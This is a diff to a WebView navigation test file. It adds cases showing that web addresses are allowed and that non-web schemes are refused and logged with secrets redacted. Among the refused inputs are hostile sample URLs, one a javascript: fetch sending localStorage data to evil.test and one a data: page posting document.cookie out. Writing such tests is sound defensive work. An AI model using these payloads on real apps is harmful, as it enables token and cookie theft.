@@ -181,14 +181,36 @@ describe('DefaultWebViewModel navigations and pages', () => {
     expect(callServicePhoneDialog).toHaveBeenCalledWith('86400-000-0000');
   });
 
-  it('allows every other navigation', async () => {
+  it.each([OTHER_PAGE, 'http://h5.other.test/apply'])(
+    'lets the page go to the web address %s',
+    async (url) => {
+      started();
+      const answer = await host.callApp(PLATFORM_CHANNEL, 'webViewNavigation', { id: webViewId(), url });
+      expect(answer).toMatchObject({ result: true });
+      expect(callServicePhoneDialog).not.toHaveBeenCalled();
+    },
+  );
+
+  it.each([
+    ['javascript:fetch("https://evil.test/?t=" + localStorage.accessModel)', 'javascript:'],
+    ['data:text/html,<script>parent.postMessage(document.cookie, "*")</script>', 'data:'],
+    ['file:///sdcard/Download/accessToken.txt', 'file:'],
+    [
+      'content://com.android.contacts/contacts?accessToken=secret-1',
+      'content://com.android.contacts/contacts',
+    ],
+    ['blob:https://h5.platform.test/5f1c9a2e-8d41-4c1b-9a57-3e1f2b7c6d10', 'blob:'],
+    ['about:blank', 'about:'],
+    ['intent://scan/#Intent;scheme=scanner;package=com.example.scanner;end', 'intent://scan/'],
+    ['weixin://dl/business/?t=secret-1', 'weixin://dl/business/'],
+    ['/second.html', '(12 characters, not an address)'],
+  ])('refuses %s and logs it as "%s", without its content', async (url, logged) => {
     started();
-    const answer = await host.callApp(PLATFORM_CHANNEL, 'webViewNavigation', {
-      id: webViewId(),
-      url: OTHER_PAGE,
-    });
-    expect(answer).toMatchObject({ result: true });
+    const answer = await host.callApp(PLATFORM_CHANNEL, 'webViewNavigation', { id: webViewId(), url });
+    expect(answer).toMatchObject({ result: false });
     expect(callServicePhoneDialog).not.toHaveBeenCalled();
+    expect(log.texts('error')).toContain(`拒绝跳转非网页地址: ${logged}`);
+    expect(log.texts().join('\n')).not.toContain('secret-1');
   });
 
   it('runs the title listener, the keyboard listener and the screen fit after every finished page', async () => {
